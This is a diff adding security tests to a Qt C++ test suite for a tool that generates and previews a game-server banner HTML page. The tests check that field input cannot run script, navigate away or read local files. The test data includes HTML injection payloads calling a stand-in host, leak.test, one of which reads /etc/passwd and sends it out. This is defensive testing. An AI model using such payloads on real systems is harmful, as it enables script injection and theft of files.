@@ -3,20 +3,29 @@
 #include "RecordingProxy.h"
 
 #include "app/Application.h"
-#include "app/ErrorBox.h"
+#include "ui/ErrorBox.h"
 #include "ui/PreviewPane.h"
 #include "ui/Unit1.h"
 
+#include <QAction>
+#include <QClipboard>
+#include <QGuiApplication>
+#include <QImage>
+#include <QKeySequence>
 #include <QLineEdit>
+#include <QMenu>
 #include <QMessageBox>
 #include <QPlainTextEdit>
 #include <QPushButton>
 #include <QRadioButton>
 #include <QTemporaryDir>
 #include <QTest>
+#include <QSignalSpy>
 #include <QWebEnginePage>
+#include <QWebEngineScript>
 #include <QWebEngineView>
 
+#include <algorithm>
 #include <memory>
 
 using namespace korvane;
@@ -51,7 +60,8 @@ private:
     {
         QVariant result;
         bool done = false;
-        page()->runJavaScript(script, [&](const QVariant& value) {
+        // The application's own world: the page's scripts are off.
+        page()->runJavaScript(script, QWebEngineScript::ApplicationWorld, [&](const QVariant& value) {
             result = value;
             done = true;
         });
@@ -63,14 +73,51 @@ private:
     // The natural width of the banner image as the pane decoded it; 0 until it has loaded.
     int shownImageWidth()
     {
-        return evaluate(QStringLiteral("document.images.length && document.images[0].complete"
-                                       " ? document.images[0].naturalWidth : 0"))
+        // The banner is the last image: hostile text may put others before it.
+        return evaluate(QStringLiteral("document.images.length && document.images[document.images.length - 1].complete"
+                                       " ? document.images[document.images.length - 1].naturalWidth : 0"))
             .toInt();
     }
 
     QString shownImageAddress()
     {
-        return evaluate(QStringLiteral("document.images.length ? document.images[0].src : ''")).toString();
+        return evaluate(QStringLiteral("document.images.length ? document.images[document.images.length - 1].src : ''"))
+            .toString();
+    }
+
+    // Generates with the text in the field as a user would put it there: typed into Edit1, pasted
+    // through the context menu into Edit2, whose key filter never sees a paste.
+    void generateWith(const QString& field, const QString& text)
+    {
+        auto* edit = control<QLineEdit>(field);
+        control<QLineEdit>(QStringLiteral("Edit1"))->setText(QStringLiteral("index.html"));
+        control<QLineEdit>(QStringLiteral("Edit2"))->setText(QStringLiteral("10.0.0.5"));
+        control<QLineEdit>(QStringLiteral("Edit3"))->setText(QStringLiteral("27015"));
+        if (field == QLatin1String("Edit2")) {
+            edit->clear();
+            QGuiApplication::clipboard()->setText(text);
+            const std::unique_ptr<QMenu> menu(edit->createStandardContextMenu());
+            // The entry that names the paste shortcut: QLineEdit gives its entries no object names.
+            const QString shortcut = QLatin1Char('\t') + QKeySequence(QKeySequence::Paste).toString(QKeySequence::NativeText);
+            QAction* paste = nullptr;
+            for (QAction* action : menu->actions()) {
+                if (action->text().endsWith(shortcut))
+                    paste = action;
+            }
+            QVERIFY(paste && paste->isEnabled());
+            paste->trigger();
+        } else {
+            edit->setText(text);
+        }
+        QCOMPARE(edit->text(), text);
+        QTest::mouseClick(control(QStringLiteral("Button1")), Qt::LeftButton);
+    }
+
+    // Waits for the page the last Generate asked for, then a while for anything it starts later.
+    void settle(QSignalSpy& loaded)
+    {
+        QTRY_VERIFY_WITH_TIMEOUT(!loaded.isEmpty(), 15000);
+        QTest::qWait(1500);
     }
 
 private slots:
@@ -161,6 +208,85 @@ private slots:
         generate(QStringLiteral("a.ru"), QStringLiteral("10.0.0.1"), QStringLiteral("2"));
         QVERIFY(control<QPlainTextEdit>(QStringLiteral("Memo1"))->toPlainText().contains(QStringLiteral("10.0.0.1:2/")));
         QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
+    }
+
+    void hostileFieldTextIsData_data()
+    {
+        QTest::addColumn<QString>("field");
+        QTest::addColumn<QString>("payload");
+        // Each would make a request to leak.test, or leave the result file, if the pane let it.
+        const QStringList payloads = {
+            "x\"><script>new Image().src=\"http://leak.test/script\"</script><a href=\"",
+            "x\"><script>var r=new XMLHttpRequest();r.open(\"GET\",\"file:///etc/passwd\",false);r.send();"
+            "new Image().src=\"http://leak.test/file?\"+encodeURIComponent(r.responseText)</script><a href=\"",
+            "x\"><script>window.open(\"http://leak.test/open\")</script><a href=\"",
+            "x\"><meta http-equiv=\"refresh\" content=\"0;url=http://leak.test/refresh\"><a href=\"",
+            "x\"><meta http-equiv=\"refresh\" content=\"0\"><a href=\"",
+            "x\"><form id=\"f\" method=\"post\" action=\"http://leak.test/form\"><input name=\"a\" value=\"b\"></form>"
+            "<script>document.getElementById(\"f\").submit()</script><a href=\"",
+            "x\"><iframe src=\"http://leak.test/frame\"></iframe><a href=\"",
+            "x\"><link rel=\"stylesheet\" href=\"http://leak.test/style\"><link rel=\"prefetch\" href=\"http://leak.test/prefetch\"><a href=\"",
+        };
+        const char* const names[] = {"script", "script reading a file", "window.open", "meta refresh away",
+                                     "meta refresh of itself", "form post", "frame", "style sheet and prefetch"};
+        for (const QString& field : {QStringLiteral("Edit1"), QStringLiteral("Edit2")}) {
+            for (qsizetype i = 0; i < payloads.size(); ++i)
+                QTest::addRow("%s, %s", qPrintable(field), names[i]) << field << payloads[i];
+        }
+    }
+
+    void hostileFieldTextIsData()
+    {
+        QFETCH(QString, field);
+        QFETCH(QString, payload);
+        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
+        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
+        m_proxy.clearRequests();
+
+        QSignalSpy loaded(page(), &QWebEnginePage::loadFinished);
+        generateWith(field, payload);
+        settle(loaded);
+        // One page shown: a refused navigation may report a failed load, never a second page.
+        const auto shown = std::count_if(loaded.cbegin(), loaded.cend(), [](const QList<QVariant>& args) { return args.at(0).toBool(); });
+        QCOMPARE(shown, 1);
+        const QStringList requests = m_proxy.requests();
+        // Only the banner's host, and only once: the page neither reloads itself nor goes elsewhere.
+        QCOMPARE(requests.size(), 1);
+        QVERIFY2(requests.front().startsWith(QLatin1String("http://cache.gametracker.com/server_info/")),
+                 qPrintable(requests.front()));
+        QVERIFY(m_opened.isEmpty());
+        QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));
+
+        // The next Generate with clean inputs shows its own file, its banner fetched anew.
+        m_proxy.clearRequests();
+        generate(QStringLiteral("index.html"), QStringLiteral("10.0.0.6"), QStringLiteral("27016"));
+        QTRY_COMPARE_WITH_TIMEOUT(shownImageAddress(),
+                                  QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.6:27016/b_560_95_1.png"),
+                                  15000);
+        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
+        QCOMPARE(m_proxy.requests(),
+                 QStringList{QStringLiteral("http://cache.gametracker.com/server_info/10.0.0.6:27016/b_560_95_1.png")});
+        QCOMPARE(pane()->url(), QUrl::fromLocalFile(resultPath()));
+    }
+
+    void noOtherLocalFileIsShown()
+    {
+        // A picture beside the result file, which the pane could show if local files were open to it.
+        const QString picture = m_folder.filePath(QStringLiteral("local.png"));
+        QVERIFY(QImage(5, 5, QImage::Format_RGB32).save(picture));
+        const QString local = QString::fromLatin1(QUrl::fromLocalFile(picture).toEncoded());
+        generate(QStringLiteral("x\"><img src=\"%1\"><iframe src=\"%2\"></iframe><a href=\"")
+                     .arg(local, QUrl::fromLocalFile(m_folder.path()).toString()),
+                 QStringLiteral("10.0.0.5"), QStringLiteral("27015"));
+        QTRY_COMPARE_WITH_TIMEOUT(shownImageWidth(), RecordingProxy::imageWidth, 15000);
+        QTest::qWait(500);
+        QCOMPARE(evaluate(QStringLiteral("document.images[0].src")).toString(), local);
+        QCOMPARE(evaluate(QStringLiteral("document.images[0].naturalWidth")).toInt(), 0);
+        // The frame was refused: it holds no listing of the folder.
+        QCOMPARE(evaluate(QStringLiteral("(function(){try{var d=document.querySelector('iframe').contentDocument;"
+                                         "return d && d.body ? d.body.innerText.length : 0}catch(e){return -1}})()"))
+                     .toInt() > 0,
+                 false);
     }
 
     void aClickOnTheBannerGoesToTheDesktopBrowser_data()
